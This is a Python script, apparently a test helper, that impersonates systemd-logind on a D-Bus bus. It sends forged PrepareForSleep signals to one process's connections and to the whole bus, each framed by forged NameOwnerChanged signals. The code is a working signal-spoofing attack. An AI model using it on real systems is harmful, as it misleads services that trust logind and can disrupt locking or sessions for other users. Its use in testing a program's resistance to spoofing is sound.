#!/usr/bin/python3
"""Another account's connection pretending to be logind: sends PrepareForSleep straight to every
connection of a process and to everybody, each time framed by forged NameOwnerChanged signals
that claim the name for the forger and then say logind has left. On a bus with the system policy
any account may send signals; the bus daemon only fills in the true sender.

    forge_logind.py ADDRESS PID true|false

Prints how many signals the bus took, then exits 0; exit 1 when the bus could not be reached.
Needs python3-dbus (which python3-dbusmock brings)."""

import sys

import dbus
import dbus.lowlevel

LOGIND = "org.freedesktop.login1"


def signal(path, interface, member, destination, signature, *values):
    message = dbus.lowlevel.SignalMessage(path, interface, member)
    if destination:
        message.set_destination(destination)
    message.append(*values, signature=signature)
    return message


def main():
    address, pid, sleeping = sys.argv[1], int(sys.argv[2]), sys.argv[3] == "true"
    try:
        bus = dbus.bus.BusConnection(address)
    except dbus.DBusException as e:
        print(f"forge: no bus: {e}", file=sys.stderr)
        return 1
    daemon = bus.get_object("org.freedesktop.DBus", "/org/freedesktop/DBus")
    ask = dbus.Interface(daemon, "org.freedesktop.DBus")
    targets = []
    for name in ask.ListNames():
        if name.startswith(":") and name != bus.get_unique_name():
            try:
                if int(ask.GetConnectionUnixProcessID(name)) == pid:
                    targets.append(str(name))
            except dbus.DBusException:
                pass
    try:
        owner = str(ask.GetNameOwner(LOGIND))
    except dbus.DBusException:
        owner = ""
    me = bus.get_unique_name()
    sent = 0
    for destination in targets + [None]:
        for message in (
                signal("/org/freedesktop/DBus", "org.freedesktop.DBus", "NameOwnerChanged",
                       destination, "sss", LOGIND, owner, me),
                signal("/org/freedesktop/login1", "org.freedesktop.login1.Manager",
                       "PrepareForSleep", destination, "b", sleeping),
                signal("/org/freedesktop/DBus", "org.freedesktop.DBus", "NameOwnerChanged",
                       destination, "sss", LOGIND, owner, "")):
            if bus.send_message(message):
                sent += 1
    bus.flush()
    # A round trip: every signal above has passed the bus daemon when the answer comes.
    ask.GetId()
    print(f"{sent} {len(targets)}")
    return 0


if __name__ == "__main__":
    sys.exit(main())
